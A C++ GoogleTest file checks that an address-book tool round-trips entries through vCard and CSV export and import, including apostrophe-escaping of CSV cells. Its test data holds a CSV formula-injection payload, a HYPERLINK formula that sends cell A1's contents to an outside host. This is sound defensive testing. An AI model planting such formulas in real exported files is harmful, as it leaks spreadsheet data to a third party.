#include "ExchangeTest.h"

#include <gtest/gtest.h>

#include <random>

namespace {

class RoundTrip : public Exchange {
protected:
    // Export in the format, import into an empty book (repeated entries kept), the new
    // book's bytes.
    std::string exportedAndImported(const char* format)
    {
        const std::string file = std::string("book.") + format;
        const CommandResult exported = exportBook({"--format", format, "--output", file});
        EXPECT_EQ(exported.exitCode, 0) << exported.err;
        std::filesystem::remove("copy.dat");
        const CommandResult imported = importFiles({"--allow-duplicates", "--book", "copy.dat", file});
        EXPECT_EQ(imported.exitCode, 0) << imported.err;
        return readFile("copy.dat");
    }
};

// Every byte a valid entry may hold: Windows-1251 text without control characters.
std::string entryBytes()
{
    std::string bytes;
    for (int b = 0x20; b < 0x100; ++b)
        if (b != 0x7F && b != 0x98) bytes += static_cast<char>(b);
    return bytes;
}

// count entries of random length and content, every byte of the code page among them,
// the ages spread over the whole 32-bit range; fields end at their first zero byte.
std::string randomBook(int count)
{
    const std::string bytes = entryBytes();
    std::mt19937 random(20260415);
    auto text = [&](size_t longest) {
        std::string out(std::uniform_int_distribution<size_t>(0, longest)(random), ' ');
        for (char& c : out) c = bytes[std::uniform_int_distribution<size_t>(0, bytes.size() - 1)(random)];
        return out;
    };
    std::string book;
    // The first entries hold every byte once, by position, and the edge cases of folding.
    for (size_t i = 0; i < bytes.size(); i += 59) book += recordBytes(bytes.substr(i, 59), bytes.substr(i, 15), 0);
    book += recordBytes(std::string(59, '\xFF'), std::string(15, ' '), -2147483647 - 1);
    book += recordBytes(" ", "", 2147483647);
    book += recordBytes("", "", 0);
    std::uniform_int_distribution<int32_t> age(INT32_MIN, INT32_MAX);
    while (book.size() < static_cast<size_t>(count) * 80) book += recordBytes(text(59), text(15), age(random));
    return book;
}

TEST_F(RoundTrip, ExportThenImportIntoAnEmptyBookGivesTheSameBytes)
{
    const std::string book = randomBook(10000);
    writeFile(kBookFileName, book);
    for (const char* format : {"vcard", "csv"}) {
        SCOPED_TRACE(format);
        const std::string file = std::string("book.") + format;
        const CommandResult exported = exportBook({"--format", format, "--output", file});
        ASSERT_EQ(exported.exitCode, 0) << exported.err;
        const CommandResult imported = importFiles({"--book", "copy.dat", file});
        ASSERT_EQ(imported.exitCode, 0) << imported.err.substr(0, 2000);
        // Entries without a name are told of; nothing else is.
        EXPECT_EQ(imported.out.substr(0, imported.out.find('\n') + 1), "В книжку copy.dat записано записей: 10000\n");
        EXPECT_EQ(imported.out.find("Пропущено"), std::string::npos) << imported.out;
        EXPECT_TRUE(readFile("copy.dat") == book) << "the copy differs";
        std::filesystem::remove("copy.dat");
    }
}

// Small books of the entries that once did not come back, or that a format treats apart.
TEST_F(RoundTrip, EntriesAFormatTreatsApartComeBackAsTheyWere)
{
    const struct {
        const char* what;
        std::string book;
    } cases[] = {
        // An empty name was an empty view that pointed nowhere, copied with memcpy: the
        // sanitizers stop the export.
        {"a first entry without a name", entry("", "555", 7) + entry("", "", 0) + entry("Пётр", "1", 8)},
        // vCard 3.0 knows TEL as text: only a URI's "tel:" is its scheme.
        {"phones that begin with tel:", entry("Пётр", "tel:555", 8) + entry("Анна", "TEL:+7 912", 9) +
                                            entry("Ким", "tel:", 1) + entry("tel:Ли", "tel:tel:1", 2)},
        // The CSV export puts an apostrophe in front, and the import takes it off.
        {"names and phones a spreadsheet would run, and apostrophes",
         entry("=HYPERLINK(\"http://x.ru/?\"&A1,\"Жми\")", "+7 (912) 345-67", 1) + entry("+1", "-", 2) +
             entry("-Иван", "++7", 3) + entry("@Пётр", "'123", 4) + entry("'Анна", "'=1", 5) +
             entry("'", "'", 6) + entry("''", "''+7", 7) + entry("'=1+1", "=1+1", 8) + entry("Анна'", "@1", 9) +
             entry("= пробел", "+", 10) + entry(" =1", " -1", 11)},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        writeFile(kBookFileName, c.book);
        for (const char* format : {"vcard", "csv"}) {
            SCOPED_TRACE(format);
            EXPECT_TRUE(exportedAndImported(format) == c.book) << "the copy differs";
        }
    }
}

// The bytes of the CSV rows: an apostrophe in front of what a spreadsheet would run, and
// of an apostrophe; a phone that is only a number as it is; quotes as ever.
TEST_F(RoundTrip, CsvPutsAnApostropheInFrontOfAFormula)
{
    const struct {
        const char* what;
        std::string name, phone, row;
    } cases[] = {
        {"a formula, quoted for its quotes and commas", "=HYPERLINK(\"http://x.ru/?\"&A1,\"Жми\")", "1",
         "\"'=HYPERLINK(\"\"http://x.ru/?\"\"&A1,\"\"Жми\"\")\",1,0\r\n"},
        {"a plus, a minus, an at sign", "+Иван", "@1", "'+Иван,'@1,0\r\n"},
        {"a minus, and a phone with a letter after its plus", "-Иван", "+7 912 x", "'-Иван,'+7 912 x,0\r\n"},
        {"an apostrophe gets one more", "'Анна", "'=1", "''Анна,''=1,0\r\n"},
        {"a phone that is only a number stays as it is", "Анна", "+7 (912) 345-67", "Анна,+7 (912) 345-67,0\r\n"},
        {"so does one that begins with a minus", "Анна", "-1.2 [3]", "Анна,-1.2 [3],0\r\n"},
        {"two pluses are no number", "Анна", "++7", "Анна,'++7,0\r\n"},
        {"a formula after a blank is text to a spreadsheet", " =1", " +1", " =1, +1,0\r\n"},
        {"an equals sign inside is nothing", "Анна=Аня", "1=1", "Анна=Аня,1=1,0\r\n"},
        {"a tab in front: quoted for the control character", "\t=1", "", "\"'\t=1\",,0\r\n"},
        {"the age stays a number", "Анна", "", "Анна,,-5\r\n"},
    };
    std::string book, rows;
    for (const auto& c : cases) {
        book += entry(c.name, c.phone, c.row.ends_with(",-5\r\n") ? -5 : 0);
        rows += c.row;
    }
    writeFile(kBookFileName, book);
    const CommandResult exported = exportBook({"--format", "csv"});
    ASSERT_EQ(exported.exitCode, 0) << exported.err;
    const std::string header = "\xEF\xBB\xBFФИО,Телефон,Возраст\r\n";
    ASSERT_TRUE(exported.out.starts_with(header));
    size_t at = header.size();
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        EXPECT_EQ(exported.out.substr(at, c.row.size()), c.row);
        at += c.row.size();
    }
    EXPECT_EQ(at, exported.out.size());
}

// Another program's CSV: one apostrophe in front of a formula's first character, or of
// another apostrophe, is taken off; anywhere else it is part of the text.
TEST_F(RoundTrip, CsvImportTakesOffTheApostropheInFrontOfAFormula)
{
    writeFile("other.csv",
              "Name,Phone,Age\n"
              "'=1+1,'+7 912,'-5\n"
              "''Анна,'123,1\n"
              "'Анна,''+7,2\n"
              "\"'@Пётр\",'',3\n"
              "'',',4\n");
    const CommandResult imported = importFiles({"other.csv"});
    ASSERT_EQ(imported.exitCode, 0) << imported.err;
    EXPECT_TRUE(readFile(kBookFileName) == entry("=1+1", "+7 912", -5) + entry("'Анна", "'123", 1) +
                                               entry("'Анна", "'+7", 2) + entry("@Пётр", "'", 3) +
                                               entry("'", "'", 4))
        << "the book differs";
}

// A vCard's "tel:" is taken off a phone only where the value is a URI.
TEST_F(RoundTrip, TelIsTakenOffOnlyAUri)
{
    const struct {
        const char* what;
        std::string card;
        std::string phone;
    } cases[] = {
        {"vCard 4.0: a URI unless it says otherwise", "VERSION:4.0\r\nTEL:tel:+7-916", "+7-916"},
        {"vCard 4.0 with VALUE=uri", "VERSION:4.0\r\nTEL;VALUE=uri;TYPE=cell:tel:+7-916", "+7-916"},
        {"vCard 4.0 with VALUE=text", "VERSION:4.0\r\nTEL;VALUE=text:tel:+7-916", "tel:+7-916"},
        {"vCard 3.0 with VALUE=URI", "VERSION:3.0\r\nTEL;value=URI:TEL:+7-916", "+7-916"},
        {"vCard 3.0: text", "VERSION:3.0\r\nTEL:tel:+7-916", "tel:+7-916"},
        {"vCard 2.1: text", "VERSION:2.1\r\nTEL;CELL:tel:+7-916", "tel:+7-916"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        std::filesystem::remove(kBookFileName);
        writeFile("card.vcf", "BEGIN:VCARD\r\n" + c.card + "\r\nFN:Анна\r\nX-NOTEBOOK-AGE:3\r\nEND:VCARD\r\n");
        const CommandResult imported = importFiles({"card.vcf"});
        ASSERT_EQ(imported.exitCode, 0) << imported.err;
        EXPECT_EQ(readFile(kBookFileName), entry("Анна", c.phone, 3));
    }
}

} // namespace
